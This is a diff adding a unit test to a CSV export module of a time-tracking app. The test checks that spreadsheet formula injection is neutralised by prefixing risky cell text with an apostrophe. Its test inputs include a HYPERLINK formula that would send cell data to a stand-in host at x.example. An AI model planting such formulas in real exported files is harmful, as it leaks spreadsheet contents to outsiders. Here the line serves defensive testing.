@@ -104,4 +104,39 @@ describe('the entries of a period as CSV', () => {
       entriesCsv(rows, english, { language: 'en', datePattern: 'DD.MM.YYYY' }).split('\r\n'),
     ).toHaveLength(2);
   });
+
+  it('writes no text that a spreadsheet would run as a formula', () => {
+    const row = (text: string) => ({
+      EntryDate: '2014-08-04T00:00:00',
+      Customer: text,
+      Project: text,
+      Rate: text,
+      DateTimeFrom: null,
+      DateTimeTo: null,
+      IsInputTimeFromTo: 'false',
+      DurationMinutes: 30,
+      IsBillable: 'true',
+      Description: text,
+      Tags: text,
+    });
+    const cases = [
+      ['=HYPERLINK("http://x.example/?"&A1)', `"'=HYPERLINK(""http://x.example/?""&A1)"`],
+      ['+1+2', "'+1+2"],
+      ['-2+3', "'-2+3"],
+      ['@SUM(A1)', "'@SUM(A1)"],
+      ['\t=1', "'\t=1"],
+      ['\r=1', `"'\r=1"`],
+      // Inside a text the signs are harmless.
+      ['Call at 9 - 10 = 1 h', 'Call at 9 - 10 = 1 h'],
+    ];
+    const csv = entriesCsv(
+      cases.map(([text]) => row(text ?? '')),
+      english,
+      { language: 'en', datePattern: 'MM/DD/YYYY' },
+    );
+    const lines = csv.slice(1).split('\r\n').slice(1, -1);
+    expect(lines).toEqual(
+      cases.map(([, cell]) => `08/04/2014,${cell},${cell},${cell},,,0.50,0:30,yes,${cell},${cell}`),
+    );
+  });
 });
